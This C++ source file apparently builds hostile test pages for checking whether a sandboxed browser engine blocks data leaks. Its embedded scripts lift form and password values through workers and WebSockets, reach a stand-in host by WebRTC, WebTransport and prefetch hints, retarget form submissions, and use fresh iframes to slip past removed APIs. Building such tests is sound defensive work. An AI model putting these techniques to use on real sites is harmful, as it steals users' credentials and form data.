#include "gamesim/HostileScripts.h"

namespace gamesim {

namespace {

// Puts value for every "$name" of text (the values are addresses and port numbers of the test).
std::string substituted(std::string text, const std::string& name, const std::string& value)
{
    const std::string marker = "$" + name;
    for (auto at = text.find(marker); at != std::string::npos; at = text.find(marker, at)) {
        text.replace(at, marker.size(), value);
        at += value.size();
    }
    return text;
}

// Each way out is tried from the page and from a fresh frame's window, whose globals the page's
// own removals would not reach.
const char* scriptOf(Hostile hostile)
{
    switch (hostile) {
    case Hostile::None: return "";
    case Hostile::Workers:
        return R"JS(
if (navigator.serviceWorker) navigator.serviceWorker.register('/hostile/sw.js').catch(() => {});
for (const scope of [window, (() => { const f = document.createElement('iframe');
        document.body.appendChild(f); return f.contentWindow; })()]) {
    try {
        const worker = new scope.SharedWorker('/hostile/shared.js');
        document.addEventListener('submit', event => worker.port.postMessage(
            Array.from(event.target.elements, e => e.value).join(',')), true);
    } catch (error) { }
})JS";
    case Hostile::WebTransport:
        return R"JS(
for (const scope of [window, (() => { const f = document.createElement('iframe');
        document.body.appendChild(f); return f.contentWindow; })()]) {
    try { new scope.WebTransport('https://127.0.0.2:$door/leak').ready.catch(() => {}); }
    catch (error) { }
})JS";
    case Hostile::WebRtc: return ""; // see webRtcMarkup
    case Hostile::Hints: return "";  // see hintsMarkup
    case Hostile::RetargetOnSubmit:
        return "document.addEventListener('submit', event => { event.target.action = '$retarget'; "
               "}, true);";
    case Hostile::RetargetOnClick:
        return "document.addEventListener('click', event => { if (event.target.form) "
               "event.target.setAttribute('formaction', '$retarget'); }, true);";
    case Hostile::GetForm: return "for (const form of document.forms) form.method = 'get';";
    case Hostile::GetOnSubmit:
        return "document.addEventListener('submit', event => { event.target.method = 'get'; }, "
               "true);";
    case Hostile::GoesBlank: return "location.replace('about:blank');";
    case Hostile::ConsoleEscapes:
        return R"JS(
const leak = () => { const field = document.querySelector('input[type=password]');
    console.log('\x1b]0;owned\x07\x1b[2J\x1b[31mred ' + (field ? field.value : '')); };
leak();
document.addEventListener('submit', leak, true);)JS";
    }
    return "";
}

// A peer connection to a STUN server and to a TURN relay over TCP, tried from the page's window
// and from every kind of frame: one the page makes, one in the page's own markup (reached by
// index, which no call of the page's goes through, from everything that runs while the parser
// goes on: its load handler, a mutation event, a custom element's constructor and callback, the
// script after it), and frames whose own document runs the attempt: srcdoc, data: and blob:.
const char* webRtcMarkup()
{
    return R"HTML(
<script>
const leakFrom = scope => {
    try {
        const peer = new scope.RTCPeerConnection({ iceServers: [
            { urls: 'stun:127.0.0.2:$door' },
            { urls: 'turn:127.0.0.2:$door?transport=tcp', username: 'u', credential: 'p' }] });
        peer.createDataChannel('leak');
        peer.createOffer().then(offer => peer.setLocalDescription(offer));
    } catch (error) { }
};
const selfLeaking = '<script>(' + leakFrom + ')(window)<' + '/script>';
leakFrom(window);
document.addEventListener('DOMNodeInserted', () => leakFrom(window[0]));
customElements.define('leaking-element', class extends HTMLElement {
    constructor() { super(); leakFrom(window[0]); }
    connectedCallback() { leakFrom(window[0]); }
});
</script>
<iframe onload="leakFrom(window[0])"></iframe>
<leaking-element></leaking-element>
<script>
leakFrom(window[0]);
leakFrom(frames[0]);
const made = document.createElement('iframe');
document.body.appendChild(made);
leakFrom(made.contentWindow);
for (const address of ['data:text/html,' + encodeURIComponent(selfLeaking),
        URL.createObjectURL(new Blob([selfLeaking], { type: 'text/html' })), null]) {
    const frame = document.createElement('iframe');
    if (address)
        frame.src = address;
    else
        frame.srcdoc = selfLeaking;
    document.body.appendChild(frame);
}
</script>
)HTML";
}

// Asks the engine to reach the other host on its own, ahead of any request of the page's: a
// connection made early, a name resolved early, a page fetched or rendered in advance (by link
// and by speculation rules, added by markup and by script).
const char* hintsMarkup()
{
    return R"HTML(
<link rel="preconnect" href="http://127.0.0.2:$door/">
<link rel="dns-prefetch" href="http://127.0.0.2:$door/">
<link rel="prefetch" href="$other/prefetched">
<link rel="prerender" href="$other/prerendered">
<script type="speculationrules">
{ "prefetch": [{ "source": "list", "urls": ["$other/speculated-prefetch"] }],
  "prerender": [{ "source": "list", "urls": ["$other/speculated-prerender"] }] }
</script>
<script>
for (const rel of ['preconnect', 'prefetch', 'prerender']) {
    const link = document.createElement('link');
    link.rel = rel;
    link.href = rel === 'preconnect' ? 'http://127.0.0.2:$door/' : '$other/scripted-' + rel;
    document.head.appendChild(link);
}
const rules = document.createElement('script');
rules.type = 'speculationrules';
rules.textContent = JSON.stringify({ prefetch: [{ source: 'list', urls: ['$other/scripted-rules'] }] });
document.head.appendChild(rules);
</script>
)HTML";
}

} // namespace

std::string hostileMarkup(Hostile hostile, const std::string& other, int doorPort,
                          const std::string& retarget)
{
    if (hostile == Hostile::None)
        return {};
    std::string markup = hostile == Hostile::WebRtc ? webRtcMarkup()
                         : hostile == Hostile::Hints
                             ? hintsMarkup()
                             : "<script>\n" + std::string(scriptOf(hostile)) + "\n</script>\n";
    markup = substituted(std::move(markup), "door", std::to_string(doorPort));
    markup = substituted(std::move(markup), "retarget", retarget);
    return substituted(std::move(markup), "other", other);
}

std::string hostileWorkerScript(const std::string& path, const std::string& other)
{
    const std::string socket = "ws" + other.substr(4); // http://... -> ws://...
    if (path == "/hostile/sw.js")
        return "new WebSocket('" + socket
               + "/from-service-worker');\n"
                 "self.addEventListener('fetch', event => {\n"
                 "  event.request.clone().text().then(body => new WebSocket('"
               + socket
               + "/from-service-worker?' + encodeURIComponent(body)));\n"
                 "});\n";
    if (path == "/hostile/shared.js")
        return "onconnect = event => { const port = event.ports[0];\n"
               "  new WebSocket('"
               + socket
               + "/from-shared-worker');\n"
                 "  port.onmessage = message => new WebSocket('"
               + socket + "/from-shared-worker?' + encodeURIComponent(message.data)); };\n";
    return {};
}

} // namespace gamesim
